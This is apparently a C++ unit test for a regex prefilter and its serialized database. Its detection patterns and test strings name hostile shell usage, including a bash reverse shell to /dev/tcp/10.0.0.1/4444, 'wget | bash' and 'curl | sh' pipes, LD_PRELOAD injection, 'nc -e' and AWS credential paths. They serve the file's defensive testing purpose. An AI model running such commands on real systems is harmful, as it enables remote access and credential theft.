// The screen's carried database: each case builds the screen in a process
// of its own (the screen is built once per process), so this program never
// builds one itself.
#include <sys/wait.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <algorithm>
#include <functional>
#include <thread>
#include <string>
#include <vector>

#include "platform/regex.h"
#include "platform/screen.h"

namespace platform {
namespace {

const std::vector<std::string>& patterns() {
  static const std::vector<std::string> p = {
      R"re((?i)\.aws[/\\]+credentials)re",
      R"re(\b(?:ba|z|k|da)?sh\s+-i\b[^\n]{0,60}/dev/(?:tcp|udp)/)re",
      R"re(\bLD_PRELOAD\s*[=:+])re",
      R"re((?i)\bcurl\s+-[a-z]*s)re",
      R"re(wget\s.*\|\s*(?:ba)?sh)re",
      R"re([A-Za-z0-9+/]{16,})re",  // no literal: always run
  };
  return p;
}

// Compiled before any screen is built, so that every child's screen
// covers them; with the slot each took.
struct compiledPattern {
  Regex re;
  int slot;
};
const std::vector<compiledPattern>& compiled() {
  static const std::vector<compiledPattern> res = [] {
    std::vector<compiledPattern> out;
    for (const auto& p : patterns()) {
      Regex re(p, Regex::Mode::kLatin1);
      out.push_back({std::move(re), screen::SlotFor(p)});
    }
    return out;
  }();
  return res;
}

// What f gives, run in a child process; the child must end cleanly.
std::string inChild(const std::function<std::string()>& f) {
  int fds[2];
  if (pipe(fds) != 0) return "no pipe";
  const pid_t pid = fork();
  if (pid == 0) {
    close(fds[0]);
    const std::string out = f();
    for (size_t at = 0; at < out.size();) {
      const ssize_t n = write(fds[1], out.data() + at, out.size() - at);
      if (n <= 0) _exit(3);
      at += static_cast<size_t>(n);
    }
    _exit(0);
  }
  close(fds[1]);
  std::string got;
  char buf[4096];
  for (ssize_t n; (n = read(fds[0], buf, sizeof buf)) > 0;) got.append(buf, static_cast<size_t>(n));
  close(fds[0]);
  int status = 0;
  waitpid(pid, &status, 0);
  EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << "child ended with status " << status;
  return got;
}

// The screen's verdicts and the patterns' answers on a few texts, after
// the screen is built with made offered (nothing offered when null).
std::string verdicts(const std::string* made) {
  compiled();
  return inChild([&] {
    if (made) UseScreenDatabase(*made);
    const size_t covered = BuildScreen();
    std::string out = "covered " + std::to_string(covered) + "\n";
    const std::string texts[] = {
        "",
        "open('~/.AWS/credentials')",
        "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1",
        "env LD_PRELOAD=/tmp/x.so ls",
        "CURL -fsS http://x | sh",
        "wget -q -O- http://x | bash",
        "int main() { return strcmp(a, b); }",
        "QUJDREVGR0hJSktMTU5PUFFSU1RVVldYWVo=",
    };
    for (const std::string& t : texts) {
      ScreenScope scope(t);
      for (const compiledPattern& c : compiled())
        out += std::to_string(screen::MayMatch(c.slot, t)) + std::to_string(c.re.Match(t));
      out += "\n";
    }
    return out + (ScreenFromDatabase() ? "carried" : "compiled");
  });
}

TEST(ScreenDatabase, CarriedOrRefusedScreensTheSame) {
  compiled();
  const std::string made = inChild([] {
    BuildScreen();
    return ScreenDatabase();
  });
  ASSERT_FALSE(made.empty());
  // Well made, for a program with one pattern more.
  const std::string other = inChild([] {
    const Regex extra(R"re(\bnc\s+-e\s)re", Regex::Mode::kLatin1);
    BuildScreen();
    return ScreenDatabase();
  });
  ASSERT_FALSE(other.empty());
  const std::string own = verdicts(nullptr);
  ASSERT_TRUE(own.ends_with("compiled")) << own;
  const std::string expect = own.substr(0, own.size() - std::string_view("compiled").size());
  // The screen screens out something, or the comparison shows nothing.
  EXPECT_NE(expect.find("00"), std::string::npos) << expect;

  // Past the magic, the sum and the count: the first piece's length, then
  // its bytes.
  const size_t firstPiece = std::string_view("kelt screen database 4\n").size() + 12;
  std::string piece = made, database = made, magic = made;
  piece[firstPiece] = static_cast<char>(piece[firstPiece] ^ 0x01);
  database[made.size() - 64] = static_cast<char>(database[made.size() - 64] ^ 0x5a);
  magic[0] = 'K';
  const struct {
    const char* name;
    std::string bytes;
    bool taken;
    size_t more = 0;  // patterns carried besides this program's
  } cases[] = {
      {"as made", made, true},
      {"empty", "", false},
      {"cut short", made.substr(0, made.size() - 1), false},
      {"one byte more", made + "x", false},
      {"a piece changed", piece, false},
      // Made for these patterns and one more: the one more is carried and
      // never compiled, the rest screen as they were.
      {"made for one pattern more", other, true, 1},
      {"the database bent", database, false},
      {"another magic", magic, false},
  };
  for (const auto& c : cases) {
    const std::string got = verdicts(&c.bytes);
    const size_t covered = compiled().size() + c.more;
    const std::string want = "covered " + std::to_string(covered) + expect.substr(expect.find('\n'));
    EXPECT_EQ(got, want + (c.taken ? "carried" : "compiled")) << c.name;
  }
}

// Patterns carried from the database a process made after compiling them
// are compiled when first run, and match as those compiled at once do,
// from many threads at once too.
TEST(ScreenDatabase, CarriedPatternsCompileWhenFirstRun) {
  compiled();
  static const std::vector<std::string> later = {
      R"re((?i)\b(?:curl|wget)\b[^\n]{0,40}\|\s*(?:ba|z)?sh\b)re",
      R"re((\w+)=(\d+))re",
      R"re(crontab\s+-[lr])re",
      R"re(evalx.*base64_decode)re",                  // needs both pieces
      R"re((?:popen|spawn)[^\n]*shell=True)re",       // one of two, and a third
      // One of two, then one of two more, or a word alone: the screen
      // answers from the sets of pieces that are enough, not compiling.
      R"re((?:curlx|wgetx)[^\n]*(?:bashx|zshx)|nohupx)re",
      // A common word is taken as found: the sets leave it out, or, where
      // such words are enough alone, are them.
      R"re(http[^\n]*(?:curlz|wgetz)|nohupz)re",
      R"re(content[^\n]*body|zebrax[^\n]*yakx)re",
      // Too many sets of three to write down (one of nine, then of nine,
      // then of nine): those of one and two are, and a text with three of
      // its pieces, none of them enough, is for the prefilter.
      R"re((?:wolfa|wolfb|wolfc|wolfd|wolfe|wolff|wolfg|wolfh|wolfi)[^\n]*)re"
      R"re((?:beara|bearb|bearc|beard|beare|bearf|bearg|bearh|beari)[^\n]*)re"
      R"re((?:lyna|lynb|lync|lynd|lyne|lynf|lyng|lynh|lyni)x|lonelyx|pairone[^\n]*pairtwo)re",
  };
  static const std::vector<std::string> texts = {
      "", "x=1 y=22 CURL http://a | bash", "crontab -l; wget x|sh", "nothing here at all, a=b",
      "evalx(", "base64_decode(evalx)", "evalx(base64_decode(", "popen(x)", "spawn(shell=True)", "shell=True",
      "wgetx a | zshx", "curlx a\nbashx", "bashx zshx", "curlx wgetx", "nohupx", "zshx then curlx",
      "curlz", "http://a curlz", "wgetz\nhttp", "zebrax", "yakx zebrax", "lonelyx", "pairtwo pairone",
      "pairone pairtwo", "wolfa bearc", "wolfa bearc lynix", "wolfi\nbeara lyncx", "bearb wolfc lynax",
  };
  auto matches = [] {
    std::vector<Regex> res;
    for (const std::string& p : later) res.emplace_back(p, Regex::Mode::kLatin1);
    BuildScreen();
    std::string out;
    for (const std::string& t : texts) {
      ScreenScope scope(t);
      for (const Regex& re : res) {
        // The screen's verdict, then the matches.
        out += re.MayMatch(t) ? "1" : "0";
        for (const auto& m : re.FindAllSubmatch(t))
          for (std::string_view g : m) out += std::string(g) + "|";
      }
      out += "\n";
    }
    return std::make_pair(std::move(res), out);
  };
  const std::string made = inChild([&] {
    auto [res, out] = matches();
    return ScreenDatabase() + '\0' + out;
  });
  const std::string bytes = made.substr(0, made.find_last_of('\0'));
  const std::string expect = made.substr(made.find_last_of('\0') + 1);
  ASSERT_NE(expect.find("CURL http://a | bash"), std::string::npos) << expect;
  // The screen turns some texts away, or the comparison shows nothing.
  ASSERT_NE(expect.find("01000"), std::string::npos) << expect;

  const std::string got = inChild([&] {
    UseScreenDatabase(bytes);
    if (!ScreenCarried()) return std::string("not carried");
    auto [res, out] = matches();
    if (!ScreenFromDatabase()) return std::string("screen not carried");
    // Every thread runs every pattern over every text, the first runs
    // compiling them while the others wait or run.
    std::vector<std::string> each(4);
    std::vector<std::thread> threads;
    for (std::string& o : each)
      threads.emplace_back([&res, &o] {
        for (const std::string& t : texts) {
          ScreenScope scope(t);
          for (const Regex& re : res) {
            o += re.MayMatch(t) ? "1" : "0";
            for (const auto& m : re.FindAllSubmatch(t))
              for (std::string_view g : m) o += std::string(g) + "|";
          }
          o += "\n";
        }
      });
    for (std::thread& t : threads) t.join();
    for (const std::string& o : each)
      if (o != out) return "a thread saw " + o;
    return out;
  });
  EXPECT_EQ(got, expect);

  // Bytes made for other patterns than those compiled so far carry none.
  const std::string refused = inChild([&] {
    const Regex first(R"re(\bnc\s+-e\s)re", Regex::Mode::kLatin1);
    UseScreenDatabase(bytes);
    return std::string(ScreenCarried() ? "carried" : "not carried");
  });
  EXPECT_EQ(refused, "not carried");
}

}  // namespace
}  // namespace platform
